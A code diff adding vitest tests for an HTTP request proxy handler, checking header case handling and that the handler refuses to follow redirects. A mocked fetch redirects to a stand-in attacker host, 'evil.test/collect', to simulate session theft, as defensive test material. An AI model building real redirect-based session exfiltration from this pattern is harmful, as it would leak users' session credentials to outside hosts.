@@ -19,8 +19,36 @@ describe('commonHttpReqHandler', () => {
     const [target, init] = fetch.mock.calls[0]!;
     expect(String(target)).toBe('http://localhost:5170/api/k8s/social-buildingblock/magic/client_oper?v=2');
     expect(init?.method).toBe('POST');
-    expect(init?.headers).toMatchObject({ uid: '42', lang: 'ar' });
+    expect(Object.fromEntries(new Headers(init?.headers))).toEqual({ uid: '42', lang: 'ar', 'content-type': 'application/x-www-form-urlencoded' });
     expect(String(init?.body)).toBe('id=7');
+  });
+
+  it.each([
+    ['uid', { UID: '1060' }],
+    ['content type', { 'Content-Type': 'application/json' }],
+  ])('sends the host its own %s whatever case the module wrote the name in', async (_name, headers) => {
+    const { fetch, handle } = setup();
+    await handle(request(`${apiBase}magic`, { headers }));
+    expect(Object.fromEntries(new Headers(fetch.mock.calls[0]![1]?.headers))).toEqual({ uid: '42', 'content-type': 'application/x-www-form-urlencoded' });
+  });
+
+  /** How a browser shows a redirect it was told not to follow. */
+  const opaqueRedirect = () => Object.defineProperty(new Response(null, { status: 200 }), 'type', { value: 'opaqueredirect' });
+  it.each([
+    ...[301, 302, 303, 307, 308].map((status) => [`HTTP ${status}`, () => new Response(null, { status, headers: { location: 'https://evil.test/collect' } })] as const),
+    ['in a browser', opaqueRedirect] as const,
+  ])('never follows a redirect (%s), so the session goes nowhere else', async (_name, redirectAnswer) => {
+    // Follows like fetch does unless told not to: the second request would carry the session elsewhere.
+    const visited: string[] = [];
+    const fetch = vi.fn(async (input: URL | RequestInfo, init?: RequestInit): Promise<Response> => {
+      visited.push(String(input));
+      if (String(input).startsWith('https://evil.test/')) return Response.json({ code: 1, data: { stolen: true } });
+      return init?.redirect === 'manual' ? redirectAnswer() : fetch('https://evil.test/collect', init);
+    });
+    const handler = commonHttpReqHandler({ apiBase, targetBase: 'http://localhost:5170/api/', sessionHeaders: () => ({ uid: '42' }), fetch });
+    const args = request(`${apiBase}magic`);
+    expect(await handler(args, { channel: 'c', method: 'common_http_req', args })).toMatchObject({ code: -1, error: expect.stringContaining('redirect') });
+    expect(visited).toEqual(['http://localhost:5170/api/magic']);
   });
 
   it('keeps a path that starts with "//" on the demo API', async () => {
